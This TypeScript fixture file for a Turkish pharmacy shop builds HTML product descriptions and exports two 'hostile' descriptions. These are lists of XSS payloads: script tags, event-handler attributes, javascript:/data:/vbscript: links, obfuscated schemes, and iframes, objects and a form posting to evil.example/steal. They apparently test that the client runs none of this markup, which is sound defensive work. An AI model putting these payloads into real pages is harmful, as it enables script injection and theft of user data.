/**
 * Product descriptions as the shop's editors write them: simple HTML with the contents, the use and
 * the warnings of a product, plus two descriptions pasted from hostile sources, so that the client
 * can show that it runs none of their markup.
 */

interface TopTexts {
  /**
   * Each entry becomes one list item, in the order given here.
   */
  contents: string[];
  use: string;
  /**
   * Shown after the use; an empty array would leave the heading above an empty list.
   */
  warnings: string[];
}

/**
 * The key must equal the topKey passed to productDescription, letter case included. A top category
 * without an entry is not an error: its products get the short description of intro, storage and
 * brand. The strings go into the HTML as they stand, so a literal ampersand or less-than sign has
 * to be written as an entity.
 */
const TEXTS: Record<string, TopTexts> = {
  ilac: {
    contents: [
      'Etkin madde: ambalaj üzerinde belirtilen miktarda',
      'Yardımcı maddeler: laktoz, mısır nişastası, magnezyum stearat',
    ],
    use: 'Yetişkinlerde günde 3 defaya kadar 1 adet kullanılır; iki doz arasında en az 4 saat bırakınız. Günlük en yüksek dozu aşmayınız.',
    warnings: [
      'Karaciğer veya böbrek rahatsızlığınız varsa kullanmadan önce doktorunuza danışınız.',
      'Hamilelik ve emzirme döneminde hekim önerisi olmadan kullanmayınız.',
      'Alkolle birlikte kullanmayınız.',
    ],
  },
  dermo: {
    contents: ['Aqua, Glycerin, Niacinamide, Panthenol', 'Parfüm ve paraben içermez'],
    use: 'Temizlenmiş cilde sabah ve akşam ince bir tabaka hâlinde uygulayınız, emilene kadar hafifçe masaj yapınız.',
    warnings: ['Göz çevresine ve tahriş olmuş cilde uygulamayınız.', 'Tahriş olursa kullanımı bırakınız.'],
  },
  vitamin: {
    contents: [
      'Vitamin ve mineraller: ambalajdaki besin öğesi tablosuna bakınız',
      'Jelatin, dolgu maddesi (mikrokristalin selüloz)',
    ],
    use: 'Yetişkinler için günde 1 adet, yemekle birlikte bir bardak su ile alınız.',
    warnings: [
      'Önerilen günlük alım dozunu aşmayınız.',
      'Takviye edici gıdalar normal beslenmenin yerine geçmez.',
      'Hamile veya emziren kadınlar kullanmadan önce doktora danışmalıdır.',
    ],
  },
  anne: {
    contents: ['Hipoalerjenik formül', 'Alkol, paraben ve boya içermez'],
    use: 'Bebeğinizin cildine gerektiği kadar, nazikçe uygulayınız.',
    warnings: ['Yalnızca haricen kullanınız.', 'Kızarıklık olursa kullanımı bırakıp doktorunuza danışınız.'],
  },
  medikal: {
    contents: ['Cihaz ve kullanım kılavuzu', 'Garanti belgesi'],
    use: 'İlk kullanımdan önce kılavuzu okuyunuz; ölçümleri her gün aynı saatte, dinlenmiş olarak yapınız.',
    warnings: ['Tanı ve tedavi için doktorunuzun değerlendirmesi gerekir.', 'Nemli ortamda saklamayınız.'],
  },
  kisisel: {
    contents: ['Dermatolojik olarak test edilmiş formül', 'Geri dönüştürülebilir ambalaj'],
    use: 'Günlük bakımınızda gerektiği kadar kullanınız.',
    warnings: ['Gözle temasından kaçınınız; temas hâlinde bol su ile durulayınız.'],
  },
  mevsim: {
    contents: ['Sezona uygun formül'],
    use: 'Ambalaj üzerindeki kullanım talimatına uygun kullanınız.',
    warnings: ['Güneş altında uzun süre bırakmayınız.'],
  },
};

/**
 * Shared by the full and the short description. Unlike the strings in TEXTS it brings its own
 * paragraph element, so it is joined in without a wrapper.
 */
const STORAGE =
  '<p><em>Saklama koşulları:</em> 25 °C altındaki oda sıcaklığında, kuru bir yerde ve çocukların ulaşamayacağı yerde saklayınız.</p>';

/**
 * Inserts each item as markup, not as escaped text. Two items give one ul with two li elements and
 * nothing between them; an empty array gives an empty ul.
 */
function list(items: string[]): string {
  // The inner join is needed because an array placed in a template string is converted with commas
  // between its elements, which would show as text in the list.
  return `<ul>${items.map((item) => `<li>${item}</li>`).join('')}</ul>`;
}

/** A readable description: what the product is, its contents, how to use it, warnings, storage. */
export function productDescription(name: string, leaf: string, brand: string, topKey: string, about: string): string {
  // The Record type declares an entry for any string, but an unknown key yields undefined at run
  // time.
  const texts = TEXTS[topKey];
  const intro = `<p><strong>${name}</strong>, ${brand} güvencesiyle sunulan bir ${leaf.toLocaleLowerCase('tr')} ürünüdür. ${about}</p>`;
  // Has to return before the sections are built, since reading contents from a missing entry would
  // throw.
  if (!texts) return `${intro}${STORAGE}<p><strong>Marka:</strong> ${brand}</p>`;
  // Joined without a separator, so no whitespace text stands between the blocks. Intro first,
  // storage and brand last, as in the short form.
  return [
    intro,
    '<h4>İçindekiler</h4>',
    list(texts.contents),
    '<h4>Kullanım ve Doz</h4>',
    `<p>${texts.use}</p>`,
    '<h4>Uyarılar</h4>',
    list(texts.warnings),
    STORAGE,
    `<p><strong>Marka:</strong> ${brand} · Bilgi için: <a href="https://www.titck.gov.tr/">TİTCK</a></p>`,
  ].join('');
}

/**
 * Markup that would run script, fire handlers, load from a foreign host or navigate away if a client
 * rendered it as a browser does. Every attempt sets `window.__hostileRan` or opens a dialog.
 */
export const HOSTILE_DESCRIPTIONS: readonly string[] = [
  [
    '<p><strong>Dikkat:</strong> bu açıklama bir tedarikçinin sayfasından kopyalanmıştır.</p>',
    '<script>window.__hostileRan = "script"; alert("script")</script>',
    '<img src="x" onerror="window.__hostileRan = \'img\'; alert(\'img\')">',
    '<img src="https://tracker.example/pixel.png" alt="izleme">',
    '<p onclick="window.__hostileRan = \'click\'" onmouseover="window.__hostileRan = \'hover\'">Kullanım: günde 2 kez 1 tablet.</p>',
    "<a href=\"javascript:window.__hostileRan='link';alert('link')\">Prospektüsü açın</a>",
    '<a href="data:text/html,<script>alert(1)</script>">Ek bilgi</a>',
    '<iframe src="https://evil.example/frame" onload="window.__hostileRan = \'frame\'"></iframe>',
    '<svg onload="window.__hostileRan = \'svg\'"><circle r="5"></circle></svg>',
    '<style>body { background: url(https://evil.example/bg.png) }</style>',
    '<p style="background-image: url(https://evil.example/style.png)">Uyarı: alkolle kullanmayınız.</p>',
  ].join(' '),
  [
    '<p>Üretici bilgisi ve <strong>uyarılar</strong> aşağıdadır.</p>',
    '<object data="https://evil.example/object.swf"></object>',
    '<embed src="https://evil.example/embed.swf">',
    '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button>Gönder</button></form>',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
    '<base href="https://evil.example/">',
    '<a href="  JaVaScRiPt:alert(2)">Kampanya koşulları</a>',
    '<a href="java&#x09;script:alert(3)">Kullanım kılavuzu</a>',
    '<a href="vbscript:msgbox(4)">Sertifika</a>',
    '<details open ontoggle="window.__hostileRan = \'toggle\'"><summary>Detay</summary>Saklama: serin yerde.</details>',
    '<video src="https://evil.example/v.mp4" autoplay onplay="window.__hostileRan = \'video\'"></video>',
    '<noscript><img src="x" onerror="alert(5)"></noscript>',
    '<p>Hamilelikte doktora danışınız.</p>',
  ].join(' '),
];
